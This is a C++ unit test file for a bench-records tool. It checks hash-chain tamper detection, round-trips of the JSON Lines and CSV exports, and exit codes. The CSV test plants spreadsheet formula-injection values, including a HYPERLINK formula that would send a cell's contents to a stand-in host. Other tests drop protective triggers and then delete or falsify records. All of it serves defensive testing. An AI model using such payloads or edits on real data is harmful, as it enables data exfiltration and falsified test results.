// verify on a bench's file that was tampered with, the exports read back, and the program's exit
// codes as scripts see them.
#include <gtest/gtest.h>
#include <sqlite3.h>
#include <sys/wait.h>

#include <cstdio>
#include <fstream>
#include <iterator>
#include <sstream>

#include "record/event.h"
#include "records/commands.h"
#include "tests/record/record_test_support.h"
#include "tests/records/line_fixture.h"
#include "tests/support/scratch_files.h"

namespace {

class RecordFile : public ::testing::Test {
 protected:
  void SetUp() override {
    path_ = dir_.Path() + "/records-" + std::to_string(++files_) + ".sqlite";
    written_ = WriteRuns(path_, kLine);
    ASSERT_FALSE(written_.empty());
  }
  std::unique_ptr<records::RecordSource> Open() {
    std::string error;
    auto source = records::OpenLocalRecord(path_, &error);
    EXPECT_TRUE(source) << error;
    return source;
  }
  nlohmann::json VerifyReport(int expected_exit) {
    auto source = Open();
    std::ostringstream out;
    EXPECT_EQ(records::Verify(*source, {out, out, true}), expected_exit) << out.str();
    return nlohmann::json::parse(out.str());
  }
  void Sql(const std::string& sql) {
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(path_.c_str(), &db), SQLITE_OK);
    EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
    sqlite3_close(db);
  }
  TempDir dir_;
  int files_ = 0;
  std::string path_;
  std::vector<record::Event> written_;
};

TEST_F(RecordFile, AnUntouchedRecordVerifies) {
  const auto report = VerifyReport(records::kExitOk);
  EXPECT_EQ(report["events"], written_.size());
  EXPECT_EQ(report["chains"], 1);  // the file's own chain, at both stations
  EXPECT_EQ(report["stations"], 2);
  EXPECT_TRUE(report["breaks"].empty());
  EXPECT_FALSE(report.contains("derived_facts"));  // what the events give
}

// The seq of a run's nth event as written.
std::int64_t SeqOf(const std::vector<record::Event>& written, const std::string& run, int nth) {
  for (const auto& e : written) {
    if (e.run_id == run && nth-- == 0) return e.seq;
  }
  return -1;
}

TEST_F(RecordFile, OneChangedByteInTheFileIsNamed) {
  Sql("PRAGMA wal_checkpoint(TRUNCATE)");
  std::string bytes;
  {
    std::ifstream in(path_, std::ios::binary);
    bytes.assign(std::istreambuf_iterator<char>(in), {});
  }
  // Only the body holds the operator next to the run: cid's third event in r4 becomes cie's.
  const std::int64_t seq = SeqOf(written_, "r4", 2);
  const std::string needle = R"("operator":"cid","run_id":"r4","seq":)" + std::to_string(seq);
  const auto at = bytes.find(needle);
  ASSERT_NE(at, std::string::npos);
  bytes[at + 14] = 'e';
  {
    std::ofstream out(path_, std::ios::binary | std::ios::trunc);
    out << bytes;
  }
  const auto report = VerifyReport(records::kExitBroken);
  ASSERT_EQ(report["breaks"].size(), 1u);
  EXPECT_EQ(report["breaks"][0]["chain"], written_.front().chain);
  EXPECT_EQ(report["breaks"][0]["station"], "B");
  EXPECT_EQ(report["breaks"][0]["seq"], seq);
  EXPECT_EQ(report["breaks"][0]["what"], "hash does not match the body");
}

// What someone who went round the triggers would do, and the break verify names for it.
TEST_F(RecordFile, TamperingIsNamedAtItsChainsFirstBreak) {
  struct Case {
    const char* sql;
    const char* station;
    int seq;
    const char* what;
  };
  // r2 at A begins at seq 5; r4 at B at seq 12.
  const Case cases[] = {
      {"DROP TRIGGER events_no_delete; DELETE FROM events WHERE seq = 5;", "A", 6,
       "expected seq 5: events are missing"},
      {"DROP TRIGGER events_no_update; UPDATE events SET operator = 'eve' WHERE seq = 13;", "B", 13,
       "columns differ from the body"},
  };
  ASSERT_EQ(SeqOf(written_, "r2", 0), 5);
  ASSERT_EQ(SeqOf(written_, "r4", 0), 12);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.sql);
    SetUp();  // a fresh file for each case
    Sql(c.sql);
    const auto report = VerifyReport(records::kExitBroken);
    ASSERT_EQ(report["breaks"].size(), 1u);
    EXPECT_EQ(report["breaks"][0]["chain"], written_.front().chain);
    EXPECT_EQ(report["breaks"][0]["station"], c.station);
    EXPECT_EQ(report["breaks"][0]["seq"], c.seq);
    EXPECT_EQ(report["breaks"][0]["what"], c.what);
  }
}

// runs refuses changes, but someone with the file can drop its triggers first: verify finds runs
// that are not what the events give.
TEST_F(RecordFile, ChangedRunsAreABreak) {
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open(path_.c_str(), &db), SQLITE_OK);
  // The protection holds until its triggers go.
  EXPECT_NE(sqlite3_exec(db, "UPDATE runs SET last_outcome = 'pass' WHERE run_id = 'r9'", nullptr, nullptr, nullptr),
            SQLITE_OK);
  std::vector<std::string> drops;
  sqlite3_exec(
      db, "SELECT 'DROP TRIGGER ' || name FROM sqlite_master WHERE type = 'trigger' AND tbl_name = 'runs'",
      [](void* out, int, char** values, char**) {
        static_cast<std::vector<std::string>*>(out)->push_back(values[0]);
        return 0;
      },
      &drops, nullptr);
  EXPECT_FALSE(drops.empty());
  for (const auto& drop : drops) EXPECT_EQ(sqlite3_exec(db, drop.c_str(), nullptr, nullptr, nullptr), SQLITE_OK);
  // r9's handbrake test failed at B: its run now says it passed, and yield would count it.
  EXPECT_EQ(sqlite3_exec(db, "UPDATE runs SET last_outcome = 'pass' WHERE run_id = 'r9'", nullptr, nullptr, nullptr),
            SQLITE_OK)
      << sqlite3_errmsg(db);
  EXPECT_EQ(sqlite3_changes(db), 1);
  sqlite3_close(db);

  const auto report = VerifyReport(records::kExitBroken);
  EXPECT_TRUE(report["breaks"].empty());  // the events themselves are whole
  ASSERT_TRUE(report["derived_facts"].is_string()) << report.dump();
  EXPECT_NE(std::string(report["derived_facts"]).find("r9"), std::string::npos) << report.dump();

  auto source = Open();
  std::ostringstream text;
  EXPECT_EQ(records::Verify(*source, {text, text, false}), records::kExitBroken);
  EXPECT_NE(text.str().find("the run facts are not what the events give"), std::string::npos) << text.str();
}

// A record as version 1 of the file kept it: no chain column, each station chained on its own.
void WriteVersion1File(const std::string& path, const std::vector<RunPlan>& runs) {
  std::vector<record::Event> events;
  for (const auto& plan : runs) {
    for (auto& e : RunEvents(plan)) events.push_back(std::move(e));
  }
  ::WriteVersion1File(path, std::move(events));  // the shared writer of version-1 files
}

// hbcal-records opens a file read-only: a version-1 file that no bench has opened since has no
// chain column, and its stations' chains verify as they are. Once a bench has upgraded it, its
// older events keep their stations' chains and the new ones follow the file's chain.
TEST(OlderRecordFile, ChainsPerStationBeforeAndBesideTheFilesChainAfterTheUpgrade) {
  TempDir dir;
  const std::string path = dir.Path() + "/records.sqlite";
  const std::vector<RunPlan> before(kLine.begin(), kLine.begin() + 4);  // r1..r4 at A and B
  const std::vector<RunPlan> after(kLine.begin() + 4, kLine.end());
  WriteVersion1File(path, before);
  const auto verify = [&path](int expected_exit) {
    std::string error;
    auto source = records::OpenLocalRecord(path, &error);
    EXPECT_TRUE(source) << error;
    std::ostringstream out;
    EXPECT_EQ(records::Verify(*source, {out, out, true}), expected_exit) << out.str();
    return nlohmann::json::parse(out.str());
  };
  auto report = verify(records::kExitOk);
  EXPECT_EQ(report["chains"], 2);
  EXPECT_EQ(report["events"], 15);
  EXPECT_FALSE(report.contains("derived_facts"));  // version 1's run_facts agree

  ASSERT_FALSE(WriteRuns(path, after).empty());  // a bench opens it: upgraded, then written
  report = verify(records::kExitOk);
  EXPECT_EQ(report["chains"], 3);  // station:A, station:B and the file's chain
  EXPECT_EQ(report["stations"], 2);
  EXPECT_FALSE(report.contains("derived_facts"));

  std::string error;
  auto source = records::OpenLocalRecord(path, &error);
  ASSERT_TRUE(source) << error;
  std::ostringstream listed, history, err;
  ASSERT_EQ(records::ListRuns(*source, {}, {listed, err, true}), records::kExitOk) << err.str();
  EXPECT_EQ(nlohmann::json::parse(listed.str()).size(), kLine.size());
  ASSERT_EQ(records::History(*source, "S3", {history, err, true}), records::kExitOk);
  std::vector<std::string> order;
  for (const auto& e : nlohmann::json::parse(history.str())) {
    if (order.empty() || order.back() != e["run_id"]) order.push_back(e["run_id"]);
  }
  EXPECT_EQ(order, (std::vector<std::string>{"r4", "r5"}));  // r4 in station B's older chain, r5 in the file's
}

TEST_F(RecordFile, JsonLinesExportReadsBackAsTheSameChainedEvents) {
  auto source = Open();
  std::ostringstream out, err;
  ASSERT_EQ(records::ExportJsonLines(*source, out, err), records::kExitOk) << err.str();
  std::istringstream lines(out.str());
  std::string line;
  std::size_t count = 0;
  std::map<std::string, const record::Event*> by_id;
  for (const auto& e : written_) by_id[e.event_id] = &e;
  while (std::getline(lines, line)) {
    auto event = nlohmann::json::parse(line);
    const std::string hash = event["hash"], prev_hash = event["prev_hash"];
    event.erase("hash");
    event.erase("prev_hash");
    const std::string body = record::Canonical(event);
    EXPECT_EQ(record::ChainHash(prev_hash, body), hash);
    record::Event back;
    ASSERT_TRUE(record::EventFromBody(body, back));
    ASSERT_TRUE(by_id.count(back.event_id));
    const record::Event& original = *by_id[back.event_id];
    EXPECT_EQ(record::CanonicalBody(back), record::CanonicalBody(original));
    EXPECT_EQ(hash, original.hash);
    ++count;
  }
  EXPECT_EQ(count, written_.size());
}

// A reader of RFC 4180 text as a check on the writer: quoted fields, doubled quotes, CRLF.
std::vector<std::vector<std::string>> ReadCsv(const std::string& text) {
  std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        rows.back().back() += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        rows.back().back() += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      rows.back().emplace_back();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      rows.emplace_back(1);
      ++i;
    } else {
      rows.back().back() += c;
    }
  }
  if (rows.back() == std::vector<std::string>(1)) rows.pop_back();
  return rows;
}

TEST_F(RecordFile, CsvExportReadsBackAsOneRowPerRun) {
  // A serial with a comma, a quote and a line break in it, as a damaged unit might report.
  RunPlan odd{"r10", "C", "dan, jr.", "UTC", "X,\"1\"\nY", "2026-12-16T10:00", {{"handbrake", "pass"}}, {}};
  // Texts a spreadsheet would run as formulas, as a station name, operator or unit might hold.
  RunPlan formulas{"r11",
                   "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")",
                   "@ann",
                   "UTC",
                   "-2+3",
                   "2026-12-16T11:00",
                   {{"handbrake", "pass"}},
                   "+S7"};
  WriteRuns(path_, {odd, formulas});
  auto source = Open();
  std::ostringstream listed, out, err;
  ASSERT_EQ(records::ListRuns(*source, {}, {listed, err, true}), records::kExitOk) << err.str();
  const auto runs = nlohmann::json::parse(listed.str());
  ASSERT_EQ(records::ExportCsv(*source, out, err), records::kExitOk) << err.str();
  const auto rows = ReadCsv(out.str());
  ASSERT_EQ(rows.size(), runs.size() + 1);
  EXPECT_EQ(rows[0],
            (std::vector<std::string>{"run_id", "station", "operator", "time_zone", "started", "ended", "serial",
                                      "firmware", "result", "ended_by", "events", "serial_read", "firmware_version"}));
  for (std::size_t i = 1; i < rows.size(); ++i) {
    const auto& run = runs[i - 1];  // in the same order: by start
    const auto& row = rows[i];
    SCOPED_TRACE(std::string(run["run_id"]));
    ASSERT_EQ(row.size(), 13u);
    EXPECT_EQ(row[0], run["run_id"]);
    EXPECT_EQ(row[7], "1.02");  // as the window shows the firmware, and the word as read
    EXPECT_EQ(row[12], "258");
    if (run["run_id"] == "r11") continue;
    EXPECT_EQ(row[1], run["station"]);
    EXPECT_EQ(row[2], run["operator"]);
    EXPECT_EQ(records::ParseUtcTime(row[4]), run["started_ms"]);
    EXPECT_EQ(row[6], run["serial"].is_null() ? "" : std::string(run["serial"]));
    EXPECT_EQ(row[8], run["result"]);
    EXPECT_EQ(row[10], std::to_string(int(run["events"])));
  }
  std::map<std::string, std::vector<std::string>> by_run;
  for (std::size_t i = 1; i < rows.size(); ++i) by_run[rows[i][0]] = rows[i];
  EXPECT_EQ(by_run["r10"][6], "X,\"1\"\nY");
  EXPECT_EQ(by_run["r10"][2], "dan, jr.");
  // Each formula arrives as text: a ' before it.
  EXPECT_EQ(by_run["r11"][1], "'=HYPERLINK(\"http://x.example/?\"&A1,\"open\")");
  EXPECT_EQ(by_run["r11"][2], "'@ann");
  EXPECT_EQ(by_run["r11"][6], "'+S7");
  EXPECT_EQ(by_run["r11"][11], "'-2+3");
  EXPECT_EQ(by_run["r5"][11], "S3");
  for (const auto& row : rows) {
    for (const auto& cell : row) {
      EXPECT_TRUE(cell.empty() || std::string_view("=+-@\t\r").find(cell.front()) == std::string_view::npos) << cell;
    }
  }
}

// The program itself: what a script sees. It runs with a configuration directory of its own, so
// that no records server configured for the user who runs the tests is asked.
struct Program {
  int status;
  std::string out, err;
};
Program RunProgram(const std::string& args, const std::string& config_dir) {
  const std::string err_path = config_dir + "/stderr.txt";
  const std::string command =
      "XDG_CONFIG_HOME=" + config_dir + " " + std::string(HBCAL_RECORDS_PROGRAM) + " " + args + " 2>" + err_path;
  FILE* pipe = popen(command.c_str(), "r");
  std::string out;
  char buffer[4096];
  for (std::size_t n; (n = fread(buffer, 1, sizeof buffer, pipe)) > 0;) out.append(buffer, n);
  const int status = pclose(pipe);
  std::ifstream in(err_path);
  const std::string err{std::istreambuf_iterator<char>(in), {}};
  return {WIFEXITED(status) ? WEXITSTATUS(status) : -1, out, err};
}

TEST_F(RecordFile, ExitCodesScriptsCanTrust) {
  const std::string records = "--records " + path_;
  const std::string kNoServer = "postgresql:///none?host=" + dir_.Path() + "/no-server";  // a socket nobody listens on
  const std::string not_a_record = dir_.Path() + "/notes.txt";
  std::ofstream(not_a_record) << "not a record, and long enough to be taken for a file of some sort by SQLite\n";
  const std::string empty = dir_.Path() + "/empty.sqlite";
  std::ofstream{empty};
  const std::string foreign = dir_.Path() + "/foreign.sqlite";
  {
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(foreign.c_str(), &db), SQLITE_OK);
    sqlite3_exec(db, "CREATE TABLE notes(x)", nullptr, nullptr, nullptr);
    sqlite3_close(db);
  }
  const std::string none = dir_.Path() + "/none.sqlite";
  struct Case {
    std::string args;
    int status;
    std::string says = {};  // on standard output, or with "err:" before it on standard error
  };
  const Case cases[] = {
      {records + " list", 0, "STARTED (UTC)"},
      {records + " --json yield --by station", 0},
      {records + " history S2", 0, "r3"},
      {records + " history s2", 0, "r3"},  // a serial in any case
      {records + " history S9", 0, "no run read or wrote serial S9"},
      {records + " verify", 0},
      {records + " export --format csv", 0},
      {"-h", 0, "usage: hbcal-records"},
      {"--help", 0, "  yield [--by day|station|operator] [--since TIME] [--until TIME] [--station S]"},
      {"--version", 0, "hbcal-records "},
      // each command takes the filters that mean something to it, and refuses the others
      {records + " yield --since 2026-12-15 --until 2026-12-16", 0, "2026-12-15"},
      {records + " yield --station A", 0},
      {records + " export --format csv --since 2026-12-15", 0},
      {records + " export --format jsonl --until 2026-12-15", 0},
      {records + " history S2 --since 2026-12-15", 0},
      {records + " status --since 2026-12-15", 0, "(started in the window)"},
      {records + " yield --serial S1", 2, "err:yield does not take --serial"},
      {records + " yield --result pass", 2, "err:yield does not take --result"},
      {records + " export --format csv --serial S1", 2, "err:export does not take --serial"},
      {records + " history S2 --station A", 2, "err:history does not take --station"},
      {records + " verify --since 2026-12-15", 2, "err:verify does not take --since"},
      {records + " status --result fail", 2, "err:status does not take --result"},
      {records + " list --by day", 2, "err:list does not take --by"},
      {records + " list --apply", 2, "err:list does not take --apply"},
      {records + " --server " + kNoServer + " sync --since 2026-12-15", 2, "err:sync does not take --since"},
      // a window that ends before it starts holds nothing anywhere
      {records + " list --since 2026-12-16 --until 2026-12-15", 2, "err:the window ends before it starts"},
      {records + " list --since 2026-12-15T10:00Z --until 2026-12-15T10:00Z", 2, "err:ends before it starts"},
      {records + " list --since 2026-12-15T10:00Z --until 2026-12-15", 0},  // may hold runs at a station
      {records + " list --since 2030-01-01", 0, "no runs match"},
      // what is at the path, in words
      {"--records " + none + " list", 3, "err:" + none + ": no such file"},
      {"--records " + dir_.Path() + " list", 3, "err:" + dir_.Path() + ": is a directory"},
      {"--records " + empty + " list", 3, "err:not a record (no events table)"},
      {"--records " + foreign + " yield", 3, "err:not a record (no events table)"},
      {"--records " + not_a_record + " list", 3, "err:not a record (not an SQLite file)"},
      {"--records " + none + " status", 0, "not made yet"},
      {"--records " + dir_.Path() + " status", 3, "err:is a directory"},
      {records + " status", 0, "not uploaded:    33 (no records server configured)"},
      // with --json, errors are JSON objects too
      {"--json --records " + none + " list", 3,
       "err:{\"error\":\"cannot read the record " + none + ": no such file\"}"},
      {"--json --records " + dir_.Path() + " status", 3, "err:{\"error\":"},
      {"--json --records " + none + " status", 0, "\"exists\": false"},
      {records + " list --result maybe", 2},
      {records + " list --since yesterday", 2},
      {records + " yield --by week", 2},
      {records + " export", 2},
      {records + " history", 2},
      {records + " frobnicate", 2, "err:hbcal-records: unknown command: frobnicate\nsee hbcal-records --help\n"},
      {records + " --server postgresql://u:pw@localhost/db list", 2},
      {"", 2},
      // sync with a wrong path: no record, said before any server is asked
      {"--records " + none + " --server " + kNoServer + " sync", 3},
      {"--records " + not_a_record + " --server " + kNoServer + " sync", 3},
      // sync with nothing to do still asks the server: it cannot be reached
      {"--records " + path_ + " --server " + kNoServer + " sync", 4, "err:the records server cannot be reached"},
      {"--records " + path_ + " --server " + kNoServer + " status", 0, "server reached:  no: "},
      // times on each station's clock, or one moment
      {records + " list --since 2026-12-15", 0},
      {records + " list --since 2026-12-15T00:00+01:00 --until 2026-12-16T00:00Z", 0},
      {records + " list --since 2026-12-15T00:00+1", 2},
      {records + " --server " + kNoServer + " verify --against-server " + kNoServer, 2},
      {records + " list --against-server " + kNoServer, 2},
      {records + " verify --against-server postgresql://u:pw@localhost/db", 2},
      {records + " verify --against-server " + kNoServer, 3},
  };
  for (const auto& c : cases) {
    const Program p = RunProgram(c.args, dir_.Path());
    EXPECT_EQ(p.status, c.status) << c.args << "\n" << p.err;
    if (c.says.starts_with("err:")) {
      EXPECT_NE(p.err.find(c.says.substr(4)), std::string::npos) << c.args << "\n" << p.err;
    } else if (!c.says.empty()) {
      EXPECT_NE(p.out.find(c.says), std::string::npos) << c.args << "\n" << p.out;
    }
  }
  // A usage error tells what is wrong and the command's own line, not the whole usage.
  const Program wrong = RunProgram(records + " yield --by week", dir_.Path());
  EXPECT_EQ(wrong.err,
            "hbcal-records: yield is by day, station or operator, not week\n"
            "usage: hbcal-records [--records PATH | --server URL] [--json] yield [--by day|station|operator] [--since "
            "TIME] [--until TIME] [--station S]\n"
            "see hbcal-records --help\n");
  const Program wrong_json = RunProgram("--json " + records + " yield --by week", dir_.Path());
  const auto error = nlohmann::json::parse(wrong_json.err);
  EXPECT_EQ(error["error"], "yield is by day, station or operator, not week");
  EXPECT_TRUE(wrong_json.out.empty());

  const auto yield = nlohmann::json::parse(RunProgram(records + " --json yield --by station", dir_.Path()).out);
  EXPECT_EQ(yield.back()["group"], "total");
  EXPECT_EQ(yield.back()["total"], true);
  EXPECT_EQ(yield.back()["runs"], 8);
  // Midnight of Dec 15 at each station, as yield --by day cuts the days.
  std::vector<std::string> listed;
  for (const auto& run :
       nlohmann::json::parse(RunProgram(records + " --json list --since 2026-12-15", dir_.Path()).out)) {
    listed.push_back(run["run_id"]);
  }
  EXPECT_EQ(listed, (std::vector<std::string>{"r2", "r3", "r5", "r6", "r7", "r8", "r9"}));
  // jsonl over a window: the events of the runs that started in it, each chain's in order.
  const Program window = RunProgram(records + " export --format jsonl --until 2026-12-15", dir_.Path());
  std::vector<std::string> runs;
  std::istringstream lines(window.out);
  for (std::string line; std::getline(lines, line);) {
    const std::string run = nlohmann::json::parse(line)["run_id"];
    if (runs.empty() || runs.back() != run) runs.push_back(run);
  }
  EXPECT_EQ(runs, (std::vector<std::string>{"r1", "r4"}));

  Sql("DROP TRIGGER events_no_delete; DELETE FROM events WHERE seq = 1;");
  EXPECT_EQ(RunProgram(records + " verify", dir_.Path()).status, 1);
}

}  // namespace
